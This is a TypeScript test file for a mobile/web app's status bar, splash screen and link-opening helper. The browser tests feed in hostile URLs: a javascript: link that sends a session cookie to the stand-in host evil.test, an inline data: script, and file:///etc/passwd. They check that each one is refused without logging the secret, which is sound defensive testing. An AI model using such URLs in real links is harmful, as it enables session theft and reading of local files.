import { afterEach, describe, expect, it, vi } from 'vitest';
import { Style } from '@capacitor/status-bar';
import { createBrowser } from './browser';
import { createSplash } from './splash';
import { createStatusBar, statusBarBackground } from './statusBar';

const quiet = () => ({ warn: vi.fn(), info: vi.fn() });

describe('status bar', () => {
  it.each([
    ['android', 21, 'status-bar-legacy'],
    ['android', 22, 'status-bar-legacy'],
    ['android', 23, 'status-bar'],
    ['android', 34, 'status-bar'],
    ['android', undefined, 'status-bar'],
    ['ios', undefined, 'status-bar'],
  ])('on %s API %s the background is the palette\'s %s', (platform, sdk, name) => {
    expect(statusBarBackground(platform, sdk)).toBe(name);
  });

  it('sets the palette\'s bar natively and follows the phone into the dark and back', async () => {
    const plugin = { setStyle: vi.fn(async () => undefined), setBackgroundColor: vi.fn(async () => undefined) };
    const device = { getInfo: vi.fn(async () => ({ androidSDKVersion: 22 }) as never) };
    const listeners: ((event: { matches: boolean }) => void)[] = [];
    const scheme = { matches: false, addEventListener: (_type: string, listener: (event: { matches: boolean }) => void) => listeners.push(listener) };
    const palette: Record<string, string> = { 'status-bar-legacy': '#4079F5', 'status-bar': '#FFFFFF' };
    const bar = createStatusBar({
      isNative: () => true,
      platform: () => 'android',
      plugin,
      device,
      darkScheme: () => scheme as never,
      paletteColor: (name) => palette[name],
      logger: quiet(),
    });
    await bar.configure();
    await bar.configure();
    expect(plugin.setStyle).toHaveBeenLastCalledWith({ style: Style.Light });
    expect(plugin.setBackgroundColor).toHaveBeenLastCalledWith({ color: '#4079F5' });

    palette['status-bar-legacy'] = '#121212';
    for (const listener of listeners) listener({ matches: true });
    await vi.waitFor(() => expect(plugin.setBackgroundColor).toHaveBeenLastCalledWith({ color: '#121212' }));
    expect(plugin.setStyle).toHaveBeenLastCalledWith({ style: Style.Dark });
    // one listener however often the bar is configured
    expect(listeners).toHaveLength(1);
  });

  it('does nothing on the web and never rejects natively', async () => {
    const plugin = { setStyle: vi.fn(async () => undefined), setBackgroundColor: vi.fn(async () => undefined) };
    await createStatusBar({ isNative: () => false, plugin, logger: quiet() }).configure();
    expect(plugin.setStyle).not.toHaveBeenCalled();
    const failing = { setStyle: () => Promise.reject(new Error('unimplemented')), setBackgroundColor: vi.fn() };
    await expect(createStatusBar({ isNative: () => true, plugin: failing, logger: quiet() }).configure()).resolves.toBeUndefined();
  });
});

describe('splash', () => {
  afterEach(() => document.getElementById('splash')?.remove());

  it('removes the launch element on the web, also when there is none', async () => {
    document.body.insertAdjacentHTML('beforeend', '<div id="splash">Velmora</div>');
    const splash = createSplash({ isNative: () => false, logger: quiet() });
    await splash.hide();
    expect(document.getElementById('splash')).toBeNull();
    await expect(splash.hide()).resolves.toBeUndefined();
  });

  it('asks the plugin natively', async () => {
    const plugin = { hide: vi.fn(async () => undefined) };
    await createSplash({ isNative: () => true, plugin, logger: quiet() }).hide();
    expect(plugin.hide).toHaveBeenCalled();
  });
});

describe('browser', () => {
  it('opens a new window with no handle back to the app on the web', async () => {
    const openWindow = vi.fn();
    const plugin = { open: vi.fn() };
    await createBrowser({ isNative: () => false, openWindow, plugin, logger: quiet() }).open('https://velmora.example/terms');
    expect(openWindow).toHaveBeenCalledWith('https://velmora.example/terms', '_blank', 'noopener');
    expect(plugin.open).not.toHaveBeenCalled();
  });

  it('uses the plugin natively and never rejects', async () => {
    const plugin = { open: vi.fn(() => Promise.reject(new Error('no activity'))) };
    await expect(createBrowser({ isNative: () => true, plugin, logger: quiet() }).open('https://velmora.example/')).resolves.toBeUndefined();
    expect(plugin.open).toHaveBeenCalledWith({ url: 'https://velmora.example/' });
  });

  const secret = 'sessionId=s3cr3t';
  it.each<[string, string, ('tel:' | 'mailto:')[] | undefined, string]>([
    ['a script', `javascript:fetch('//evil.test/?${secret}')`, undefined, 'javascript:'],
    ['a script in capitals after blanks', ` JAVASCRIPT:alert('${secret}')`, undefined, 'javascript:'],
    ['inline data', `data:text/html,<script>alert('${secret}')</script>`, undefined, 'data:'],
    ['a local file', `file:///etc/passwd?${secret}`, undefined, 'file:'],
    ['a blob', `blob:https://velmora.example/${secret}`, undefined, 'blob:'],
    ['a phone number nobody asked for', 'tel:+15551234567', undefined, 'tel:'],
    ['an e-mail address where only phone numbers are meant', `mailto:dana@velmora.example?body=${secret}`, ['tel:'], 'mailto:'],
    ['no address at all', `not an address ${secret}`, undefined, 'unreadable'],
    ['a relative path', `/terms?${secret}`, undefined, 'unreadable'],
  ])('refuses %s with a warning that names the scheme only', async (_name, url, allow, scheme) => {
    const openWindow = vi.fn();
    const plugin = { open: vi.fn() };
    const logger = quiet();
    for (const isNative of [false, true]) {
      await expect(createBrowser({ isNative: () => isNative, openWindow, plugin, logger }).open(url, { allow })).resolves.toBeUndefined();
    }
    expect(openWindow).not.toHaveBeenCalled();
    expect(plugin.open).not.toHaveBeenCalled();
    expect(logger.warn).toHaveBeenCalledTimes(2);
    expect(logger.warn).toHaveBeenCalledWith('browser: refused to open an address', scheme);
    expect(JSON.stringify(logger.warn.mock.calls)).not.toContain('s3cr3t');
  });

  it.each<[string, ('tel:' | 'mailto:')[] | undefined, boolean]>([
    ['http://localhost:8080/terms', undefined, true],
    ['HTTPS://Velmora.example/privacy/', undefined, true],
    ['tel:+15551234567', ['tel:'], false],
    ['mailto:dana@velmora.example', ['tel:', 'mailto:'], false],
  ])('opens %s (allowing %j); natively a web page goes to the in-app browser: %s', async (url, allow, inAppBrowser) => {
    const href = new URL(url).href;
    const web = { openWindow: vi.fn(), plugin: { open: vi.fn() } };
    await createBrowser({ isNative: () => false, ...web, logger: quiet() }).open(url, { allow });
    expect(web.openWindow).toHaveBeenCalledWith(href, '_blank', 'noopener');

    const native = { openWindow: vi.fn(), plugin: { open: vi.fn(async () => undefined) } };
    await createBrowser({ isNative: () => true, ...native, logger: quiet() }).open(url, { allow });
    if (inAppBrowser) expect(native.plugin.open).toHaveBeenCalledWith({ url: href });
    else expect(native.openWindow).toHaveBeenCalledWith(href, '_blank', 'noopener');
    expect(native.plugin.open.mock.calls.length + native.openWindow.mock.calls.length).toBe(1);
  });
});
